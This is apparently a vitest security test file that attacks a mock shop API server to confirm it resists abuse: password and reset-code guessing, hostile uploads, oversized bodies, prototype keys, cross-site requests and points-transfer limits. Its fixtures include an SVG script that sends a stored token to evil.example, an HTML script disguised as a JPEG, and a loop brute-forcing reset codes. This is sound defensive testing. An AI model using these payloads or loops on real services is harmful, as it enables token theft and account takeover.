// @vitest-environment node
// The mock server probed over HTTP as an attacker and a chaos tester would: guessing codes and
// passwords, hostile uploads, oversized bodies, broken paths, prototype keys and cross-site use
// of the test controls. Every check drives the stand-alone server with its real middleware.
import { request } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { createMockServer, JSON_BODY_LIMIT, UPLOAD_BODY_LIMIT } from './index.ts'
import { standaloneServer } from './standalone.ts'
import { modules } from './endpoints/index.ts'
import { accounts, SEED_PASSWORD, SEED_PAY_PASSWORD } from './endpoints/accounts.ts'
import { ordersOf } from './endpoints/shopRecords.ts'
import { AGREEMENT_PAGE_ID, type EndpointKey, idOf } from '../src/config/endpointKeys.ts'

const mock = createMockServer()
const server = standaloneServer(mock)
let port = 0

interface Reply {
  status: number
  headers: Record<string, string | string[] | undefined>
  body: Buffer
  json: () => any
}

/** One raw HTTP exchange; a server that closes early still gives its answer. */
function send(path: string, opts: { method?: string; headers?: Record<string, string>; body?: Buffer | string; chunks?: Buffer[] } = {}): Promise<Reply> {
  return new Promise((resolve, reject) => {
    const req = request({ host: '127.0.0.1', port, path, method: opts.method ?? 'POST', headers: opts.headers }, (res) => {
      const parts: Buffer[] = []
      res.on('data', (c: Buffer) => parts.push(c))
      res.on('end', () => {
        const body = Buffer.concat(parts)
        resolve({ status: res.statusCode ?? 0, headers: res.headers, body, json: () => JSON.parse(body.toString()) })
      })
    })
    // the server may close while a large body is still on its way
    req.on('error', (e: NodeJS.ErrnoException) => (e.code === 'EPIPE' || e.code === 'ECONNRESET' ? undefined : reject(e)))
    if (opts.chunks) {
      for (const c of opts.chunks) req.write(c)
      req.end()
    } else req.end(opts.body)
  })
}

const JSON_TYPE = { 'Content-Type': 'application/json' }

async function api(id: string, fields: Record<string, unknown> = {}, token = '') {
  const r = await send('/api/p7316/' + id, { headers: { ...JSON_TYPE, token }, body: JSON.stringify(fields) })
  return r.json() as { code: number | string; msg: string; data: any }
}

const control = (name: string, body: unknown = {}, headers: Record<string, string> = JSON_TYPE) => send('/__mock/' + name, { headers, body: JSON.stringify(body) })

const ID = {
  send: idOf('GetVerifyCode'),
  login: idOf('post5c78dbfd977cf'),
  reset: idOf('post5caeeba9866aa'),
  check: idOf('post5f6db4db8abcf'),
  payState: idOf('post5f64a4d364b44'),
  payChange: idOf('post5f69dfd20a8c5'),
  column: idOf('post641568f1b6f87'),
  agreement: AGREEMENT_PAGE_ID,
  ads: idOf('post641e624160dd0'),
  upload: idOf('UPLOAD_IMAGE_URL'),
  goods: idOf('post64184ac1cafc3'),
  pay: idOf('post641ea9f00a6ae'),
}

const smsCodeOf = (mobile: string, kind: string) => accounts(mock.db).sms[`${mobile}|${kind}`]?.code ?? ''
const later = (ms: number) => (accounts(mock.db).clockShift += ms)

async function signIn(account: string, password = SEED_PASSWORD): Promise<string> {
  return (await api(ID.login, { account, account_type: 'mobile', password })).data?.userinfo?.user_token ?? ''
}

/** Wrong tries until the server stops checking (or `cap`); the guessing figure of one path. */
async function triesBeforeLock(tryOnce: (i: number) => Promise<{ msg: string }>, wrongMsg: string, cap: number): Promise<number> {
  for (let i = 1; i <= cap; i++) if ((await tryOnce(i)).msg !== wrongMsg) return i
  return Infinity
}

const figures: Record<string, number> = {}

beforeAll(async () => {
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r))
  port = (server.address() as AddressInfo).port
})

afterAll(async () => {
  console.log(`[probe] tries before a lock: ${Object.entries(figures).map(([k, v]) => `${k} ${v}`).join(', ')}`)
  await new Promise((r) => server.close(r))
})

beforeEach(() => mock.reset())

describe('guessing', () => {
  it('locks the pay password after 5 wrong tries, and the right one is refused while locked', async () => {
    const token = await signIn('13800000001')
    figures['pay password'] = await triesBeforeLock(() => api(ID.payState, { pay_password: '000000' }, token), '支付密码错误', 200)
    expect(figures['pay password']).toBe(5)
    expect((await api(ID.payState, { pay_password: SEED_PAY_PASSWORD }, token)).code).toBe(0)
  })

  it('locks the cashier after 5 wrong pay passwords on the same count, and moves no money', async () => {
    const token = await signIn('13800000001')
    const order = ordersOf(mock.db).rows.find((o) => o.member_id === 1 && o.status === '0' && o.pay_type !== 'offline_pay')!
    const member = mock.db.members.find((m) => m.id === 1)!
    const before = member.score
    const pay = (pay_password: string) => api(ID.pay, { order_sn: order.order_sn, pay_password }, token)
    figures['cashier pay password'] = await triesBeforeLock(() => pay('000000'), '支付密码错误', 200)
    expect(figures['cashier pay password']).toBe(5)
    expect(await pay(SEED_PAY_PASSWORD)).toMatchObject({ code: 0, msg: '支付密码错误次数过多，请15分钟后再试' })
    expect([member.score, order.status]).toEqual([before, '0'])
  })

  it('stops sign-in by password for a number after 10 wrong tries', async () => {
    figures['sign-in'] = await triesBeforeLock(() => api(ID.login, { account: '13800000002', password: 'guess000' }), '账号或密码错误', 200)
    expect(figures['sign-in']).toBe(10)
    expect(await signIn('13800000002')).toBe('')
  })

  it('walks no more than 5 codes through the password reset after the check step, without a token', async () => {
    const token = await signIn('13800000001')
    await api(ID.send, { mobile: '13800000001', type: '3' }, token)
    const real = smsCodeOf('13800000001', '3')
    expect((await api(ID.check, { mobile: '13800000001', type: 3, code: real }, token)).code).toBe(1)
    // the attacker counts up from 0000 until the account is taken or the server voids the code
    let taken = false
    let tries = 0
    for (let i = 0; i < 10_000 && !taken; i++) {
      tries++
      const r = await api(ID.reset, { account: '13800000001', code: String(i).padStart(4, '0'), password: 'taken123' })
      taken = r.code === 1
      if (r.msg === '验证码错误次数过多，请重新获取') break
    }
    figures['reset code'] = tries
    expect(taken).toBe(false)
    expect(tries).toBeLessThanOrEqual(5)
    expect(await signIn('13800000001')).not.toBe('')
  })

  it('lets no other wizard take a check-step code that the pay-password wizard used', async () => {
    const token = await signIn('13800000001')
    await api(ID.send, { mobile: '13800000001', type: '3' }, token)
    const code = smsCodeOf('13800000001', '3')
    await api(ID.check, { mobile: '13800000001', type: 3, code }, token)
    expect((await api(ID.payChange, { type: '2', new_pay_password: '654321' }, token)).code).toBe(1)
    expect((await api(ID.reset, { account: '13800000001', code, password: 'taken123' })).code).toBe(0)
  })

  it('caps SMS codes at 10 a day per number and 20 a day per sender address', async () => {
    let sent = 0
    for (let i = 0; i < 12; i++, later(60_000)) if ((await api(ID.send, { mobile: '13912340000', type: '1' })).code === 1) sent++
    expect(sent).toBe(10)
    mock.reset()
    sent = 0
    for (let i = 0; i < 25; i++) if ((await api(ID.send, { mobile: `1391235${String(i).padStart(4, '0')}`, type: '1' })).code === 1) sent++
    expect(sent).toBe(20)
  })

  it('keeps answering other calls while 200 sign-ins hash at once', async () => {
    const done: string[] = []
    const logins = Array.from({ length: 200 }, () =>
      mock.call({ method: 'POST', id: ID.login, fields: { account: '13800000003', password: SEED_PASSWORD }, token: '' }).then(() => done.push('login')),
    )
    const other = mock.call({ method: 'POST', id: ID.column, fields: { column_id: '1' }, token: '' }).then(() => done.push('other'))
    await Promise.all([...logins, other])
    // the other call does not wait behind the hashing
    expect(done.indexOf('other')).toBeLessThan(100)
  })
})

// ---- uploads ----

const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52])
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.token)</script></svg>')

function multipart(file: Buffer, type: string, filename = 'a.png') {
  const boundary = '----probe' + Math.random().toString(16).slice(2)
  const head = Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`)
  return { body: Buffer.concat([head, file, Buffer.from(`\r\n--${boundary}--\r\n`)]), type: `multipart/form-data; boundary=${boundary}` }
}

async function upload(file: Buffer, type: string, filename?: string) {
  const token = await signIn('13800000001')
  const m = multipart(file, type, filename)
  const r = await send('/api/p7316/' + ID.upload, { headers: { 'Content-Type': m.type, token }, body: m.body })
  return { status: r.status, env: r.json() as { code: number; msg: string; data: any } }
}

describe('uploads', () => {
  it.each([
    ['an SVG declared as one', SVG, 'image/svg+xml', 'x.svg'],
    ['an SVG declared as a PNG', SVG, 'image/png', 'x.png'],
    ['an HTML page declared as a JPEG', Buffer.from('<html><script>alert(1)</script></html>'), 'image/jpeg', 'x.jpg'],
    ['an empty file', Buffer.alloc(0), 'image/png', 'x.png'],
  ])('refuses %s and stores nothing', async (_case, bytes, type, name) => {
    const { env } = await upload(bytes, type, name)
    expect(env.code).toBe(0)
    expect(mock.db.uploads.files.size).toBe(0)
  })

  it('stores a PNG by its bytes, whatever its declared type, and serves it inert', async () => {
    const { env } = await upload(PNG, 'image/svg+xml', 'x.svg')
    expect(env.code).toBe(1)
    expect(env.data.path).toMatch(/\.png$/)
    const r = await send(env.data.path, { method: 'GET' })
    expect(r.status).toBe(200)
    expect(r.headers['content-type']).toBe('image/png')
    expect(r.headers['x-content-type-options']).toBe('nosniff')
    expect(r.headers['content-security-policy']).toMatch(/default-src 'none'.*sandbox/)
  })

  it('takes no JSON value for a file', async () => {
    const token = await signIn('13800000001')
    const r = await send('/api/p7316/' + ID.upload, { headers: { ...JSON_TYPE, token }, body: JSON.stringify({ file: { data: 5, filename: 'a.png', type: 'image/png' } }) })
    expect(r.status).toBe(200)
    expect(r.json().code).toBe(0)
    expect(mock.db.uploads.files.size).toBe(0)
  })
})

describe('sizes', () => {
  it.each([
    ['a JSON body past 1 MB', () => ({ headers: JSON_TYPE, body: JSON.stringify({ keyword: 'x'.repeat(JSON_BODY_LIMIT) }) })],
    ['a JSON body past 1 MB sent in chunks, without a length', () => ({ headers: JSON_TYPE, chunks: Array.from({ length: 20 }, () => Buffer.alloc(64 * 1024, 32)) })],
    ['an upload past 10 MB', () => {
      const m = multipart(Buffer.concat([PNG, Buffer.alloc(UPLOAD_BODY_LIMIT)]), 'image/png')
      return { headers: { 'Content-Type': m.type }, body: m.body }
    }],
  ])('refuses %s clearly, and goes on answering', async (_case, make) => {
    const r = await send('/api/p7316/' + ID.upload, make())
    expect(r.status).toBe(413)
    expect(r.json()).toMatchObject({ code: 413 })
    expect(r.json().msg).toMatch(/过大|不能超过/)
    expect((await api(ID.column, { column_id: '1' })).code).toBe(1)
  })

  it('answers at most 100 rows a page', async () => {
    const r = await api(ID.goods, { list_rows: '100000' })
    expect(r.data.per_page).toBe(100)
    expect(r.data.data).toHaveLength(100)
  })

  it('answers at most 100 rows on every list, however long it has grown', async () => {
    for (const [name, body] of [
      ['ledgerRows', { memberId: 1, types: '0', count: 300 }],
      ['ledgerRows', { memberId: 1, types: '1', count: 300 }],
      ['footprints', { memberId: 1, count: 300 }],
      ['ordersCount', { memberId: 1, count: 300 }],
      ['reviews', { goodsId: '1001', count: 300 }],
      ['cartLines', { memberId: 1, count: 300 }],
    ] as const)
      expect((await control(name, body)).status).toBe(200)
    const token = (await control('token', { memberId: 1 })).json().token as string
    const longest = new Map<string, number>()
    const walk = (v: unknown, id: string) => {
      if (Array.isArray(v)) longest.set(id, Math.max(longest.get(id) ?? 0, v.length))
      if (v && typeof v === 'object') for (const x of Object.values(v)) walk(x, id)
    }
    for (const id of modules.flatMap((m) => Object.keys(m.endpoints)))
      for (const extra of [{}, { types: '1' }, { type: 'all' }]) {
        const body = await mock.call({ method: 'POST', id, fields: { goods_id: '1001', page: '1', list_rows: '100000', ...extra }, token })
        if (body?.startsWith('{')) walk(JSON.parse(body).data, id)
      }
    expect([...longest].filter(([, n]) => n > 100)).toEqual([])
    // the grown lists were reached: at least the ledger, orders, reviews and goods answered full pages
    expect([...longest.values()].filter((n) => n === 100).length).toBeGreaterThanOrEqual(4)
  })
})

describe('malformed requests', () => {
  it.each(['/mock-img/%E0%A4.png', '/upload/%E0%A4', '/upload/%'])('answers %s as a bad request', async (path) => {
    expect((await send(path, { method: 'GET' })).status).toBe(400)
  })

  it.each([
    ['broken JSON', '{"memberId": '],
    ['a JSON array', '[1, 2]'],
  ])('answers %s to a control as a bad request', async (_case, body) => {
    expect((await send('/__mock/clock', { headers: JSON_TYPE, body })).status).toBe(400)
  })

  it.each([['broken JSON', '{"a":'], ['a JSON number', '5']])('answers %s to an endpoint as a bad request', async (_case, body) => {
    expect((await send('/api/p7316/' + ID.goods, { headers: JSON_TYPE, body })).status).toBe(400)
  })
})

describe('values that are no text', () => {
  it('crashes no endpoint with a field whose conversions are replaced ({"toString": 1})', async () => {
    const token = (await control('token', { memberId: 1 })).json().token as string
    const hostile = { toString: 1, valueOf: 1 }
    const fieldNames = ['aid', 'id', 'type', 'types', 'goods_id', 'sku_id', 'order_id', 'order_sn', 'address_id', 'cart_ids', 'page', 'list_rows', 'keyword', 'content', 'user_id', 'mobile', 'code', 'pay_password', 'request_key', 'jf', 'uid']
    const failed: string[] = []
    for (const id of modules.flatMap((m) => Object.keys(m.endpoints))) {
      const r = await send('/api/p7316/' + id, { headers: { ...JSON_TYPE, token }, body: JSON.stringify(Object.fromEntries(fieldNames.map((n) => [n, hostile]))) })
      if (r.status !== 200 || (r.body.toString().startsWith('{') && r.json().msg === '服务器错误')) failed.push(`${id} ${r.status}`)
    }
    expect(failed).toEqual([])
  })
})

describe('prototype keys', () => {
  const KEYS = ['__proto__', 'constructor', 'toString', 'hasOwnProperty']

  it.each(KEYS)('shows no agreement for aid=%s', async (key) => {
    const r = await send(`/api/p7316/${ID.agreement}?aid=${key}`, { method: 'GET' })
    expect(r.status).toBe(200)
    expect(r.body.toString()).toContain('暂无内容')
  })

  it.each(KEYS)('finds no column article for column_id=%s', async (key) => {
    expect(await api(ID.column, { column_id: key })).toMatchObject({ code: 0, msg: '文章不存在' })
  })

  it.each(KEYS)('gives no advertisements for type=%s', async (key) => {
    expect(await api(ID.ads, { type: key })).toMatchObject({ code: 1, data: [] })
  })

  it('crashes no endpoint with a prototype key in any common field', async () => {
    const fieldNames = ['aid', 'id', 'type', 'column_id', 'category_id', 'article_id', 'cid', 'pid', 'goods_id', 'sku_id', 'store_id', 'shop_id', 'partner_id', 'order_id', 'address_id', 'type_id', 'status', 'mobile', 'account', 'code', 'keyword', 'sort', 'order', 'goods_type', 'brand_id', 'cart_id', 'ids', 'slice', 'memberId']
    const crashed: string[] = []
    const ids = modules.flatMap((m) => Object.keys(m.endpoints))
    for (const key of ['__proto__', 'constructor', 'toString']) {
      mock.reset()
      const token = (await control('token', { memberId: 1 })).json().token as string
      for (const id of ids) {
        const fields = Object.fromEntries(fieldNames.map((n) => [n, key]))
        const body = await mock.call({ method: 'POST', id, fields, token })
        if (body !== null && body.startsWith('{') && JSON.parse(body).msg === '服务器错误') crashed.push(`${id} ${key}`)
      }
    }
    expect(crashed).toEqual([])
  })
})

describe('member-only endpoints', () => {
  /** What the server answers without a sign-in: reference data, the storefront and the account forms. */
  const OPEN: EndpointKey[] = [
    // accounts
    'GetVerifyCode', 'post5c78dbfd977cf', 'post5c78dca45ebc1', 'post5cad9f63e4f94', 'post5caeeba9866aa', 'post5d7757d28d076', 'post5d7660a421e69', 'post641568f1b6f87',
    // catalogue and storefront
    'post64184ac1cafc3', 'post641e88b843d57', 'post641590baa0d47', 'post641e5f0526964', 'post641591a873763', 'post641e624160dd0', 'post64219a95b6200', 'post641576c24de11',
    'post63e369d925758', 'post63e36c4963fb8', 'post641af9cb8b32f', 'post641afd26102ab', 'post641b0ae793987', 'post641b0b77d0620', 'post641b0c13b46dd',
    // goods, reviews and questions
    'post641987361d887', 'post641ae5b3d5bba', 'post641ad7c486389', 'post641ae646bde4a', 'post6419a296eb18a', 'post6419b2547d627',
    // lists of the forms: address labels, pay methods, reasons, help, points rules and fees, merchant terms
    'post5ff6859e3c4fd', 'post64424fe115688', 'post641ae6544d2d5', 'post6414719bdc956', 'post6421a00e4fa4e', 'post64219c5dc8d0d', 'post637c458b131e3', 'publicUpdateAPP',
    'post64156a0fd7451', 'post64db5812c870b', 'post6412f9b9df85f', 'post6412db1998d7a', 'post6371eeabae0df', 'post6413de51c0abf',
  ]

  it('answer "请先登录" without a token and with a forged one, in every module', async () => {
    const open = new Set<string>([...OPEN.map(idOf), AGREEMENT_PAGE_ID])
    const let_in: string[] = []
    for (const id of modules.flatMap((m) => Object.keys(m.endpoints)).filter((x) => !open.has(x)))
      for (const token of ['', 'forged-token']) {
        const body = await mock.call({ method: 'POST', id, fields: { goods_id: '1001', order_id: '1', page: '1' }, token })
        const env = JSON.parse(body ?? '{}') as { code?: unknown; msg?: string }
        if (env.code === 1 || env.msg !== '请先登录') let_in.push(`${id} ${token || 'none'}: ${env.msg}`)
      }
    expect(let_in).toEqual([])
  })
})

describe('test controls', () => {
  it.each([
    ['a cross-site text/plain post', { 'Content-Type': 'text/plain', Origin: 'http://evil.example' }],
    ['a cross-site JSON post', { ...JSON_TYPE, Origin: 'http://evil.example' }],
    ['a form post of this machine', { 'Content-Type': 'application/x-www-form-urlencoded' }],
    ['a text/plain post without an origin', { 'Content-Type': 'text/plain' }],
    ['an opaque origin', { ...JSON_TYPE, Origin: 'null' }],
  ])('refuses %s and changes nothing', async (_case, headers) => {
    const r = await control('clock', { ms: 86_400_000 }, headers)
    expect(r.status).toBe(403)
    expect(accounts(mock.db).clockShift).toBe(0)
  })

  it.each([
    ['a script of this machine', ''],
    ['the app on its own origin', 'http://127.0.0.1:PORT'],
  ])('takes JSON from %s', async (_case, origin) => {
    const r = await control('clock', { ms: 1000 }, origin ? { ...JSON_TYPE, Origin: origin.replace('PORT', String(port)) } : JSON_TYPE)
    expect(r.status).toBe(200)
    expect(accounts(mock.db).clockShift).toBe(1000)
  })

  it.each([
    ['a foreign host name', 'evil.example', 403],
    ['a foreign name with this port', 'rebind.evil.example:PORT', 403],
    ['localhost', 'localhost:PORT', 200],
    ['the loopback address', '127.0.0.1:PORT', 200],
  ])('stand-alone, answers a request for %s (%s) with %s', async (_case, host, status) => {
    const r = await send('/api/p7316/' + ID.column, { headers: { ...JSON_TYPE, Host: host.replace('PORT', String(port)) }, body: '{"column_id":"1"}' })
    expect(r.status).toBe(status)
  })
})

describe('points moves out', () => {
  const TRANSFER = idOf('post64db573e28e0c')
  const CONVERT = idOf('post64db59b41ea0c')
  const LEDGER = idOf('post64145f67a43bf')

  it('an amount split into parts of 0.01–0.09 pays a fee of at least 0.01 on each', async () => {
    const token = await signIn('13800000001')
    for (const jf of ['0.01', '0.05', '0.09']) expect((await api(TRANSFER, { uid: '2', jf, type: '1' }, token)).code).toBe(1)
    const rows = (await api(LEDGER, { types: '0', type: '2', list_rows: 6 }, token)).data.data as { remark: string; change_score: string }[]
    expect(rows.filter((r) => r.remark === '转赠手续费').map((r) => r.change_score)).toEqual(['-0.01', '-0.01', '-0.01'])
  })

  it('a token alone moves points out at most 10 times a minute; repeats under a kept key and refusals count for nothing', async () => {
    const token = await signIn('13800000001')
    let moved = 0
    for (let i = 0; i < 40; i++) {
      const r = i % 2 ? await api(TRANSFER, { uid: '2', jf: '1', type: '1', request_key: `probe-${i}` }, token) : await api(CONVERT, { jf: '1', request_key: `probe-${i}` }, token)
      if (r.code === 1) moved++
      else expect(r.msg).toBe('操作过于频繁，请稍后再试')
    }
    figures['points moves a minute'] = moved
    expect(moved).toBe(10)
    expect((await api(TRANSFER, { uid: '2', jf: '1', type: '1', request_key: 'probe-1' }, token)).code).toBe(1)
    later(60_000)
    expect((await api(TRANSFER, { uid: '99999', jf: '1', type: '1' }, token)).msg).toBe('接受人不存在')
    expect((await api(TRANSFER, { uid: '2', jf: '1', type: '1', request_key: 'probe-1' }, token)).code).toBe(1)
    expect((await api(TRANSFER, { uid: '2', jf: '1', type: '1', request_key: 'probe-next' }, token)).code).toBe(1)
  })
})

describe('who a record names', () => {
  const ASK = idOf('post64199c0482e5e')
  const QUESTIONS = idOf('post6419a296eb18a')
  const QUESTION = idOf('post6419b2547d627')
  const PROFILE = idOf('post5cb54af125f1c')
  const ME = idOf('post5c78c4772da97')

  it('an anonymous question names its asker to nobody but the asker, the field kept empty', async () => {
    const asker = await signIn('13800000003')
    expect((await api(ASK, { goods_id: '1002', content: '谁在问？' }, asker)).code).toBe(1)
    expect((await control('qaReview', { approve: true })).status).toBe(200)
    const listed = (goodsId: string) => api(QUESTIONS, { goods_id: goodsId, list_rows: '100' }).then((r) => r.data.data as { aid: string; question_content: string }[])
    const mine = (await listed('1002')).find((q) => q.question_content === '谁在问？')!
    const read = async (aid: string, token = '') => (await api(QUESTION, { question_id: aid }, token)).data.question_info as { user_id: string; is_anonymous: string }
    expect((await read(mine.aid, asker)).user_id).toBe('3')
    const stranger = await signIn('13800000001')
    const leaks: string[] = []
    for (const q of [...(await listed('1001')), mine])
      for (const token of ['', stranger]) {
        const info = await read(q.aid, token)
        expect(info).toHaveProperty('user_id')
        if (info.is_anonymous === '1' && info.user_id !== '' && !(token === stranger && info.user_id === '1')) leaks.push(`${q.aid}: ${info.user_id}`)
      }
    expect(leaks).toEqual([])
  })

  it('an avatar is only the very address an upload gave the member', async () => {
    const { env } = await upload(PNG, 'image/png')
    const path = env.data.path as string
    const token = await signIn('13800000001')
    const before = (await api(ME, {}, token)).data.avatar
    for (const avatar of [`https://evil.example/pixel.png?x=${path}`, `http://evil.example${path}`, `${path}#x`, `/../..${path}`])
      expect(await api(PROFILE, { avatar }, token)).toMatchObject({ code: 0, msg: '头像无效，请重新上传' })
    expect((await api(ME, {}, token)).data.avatar).toBe(before)
    expect((await api(PROFILE, { avatar: path }, token)).code).toBe(1)
    expect((await api(ME, {}, token)).data.avatar).toBe(path)
  })
})
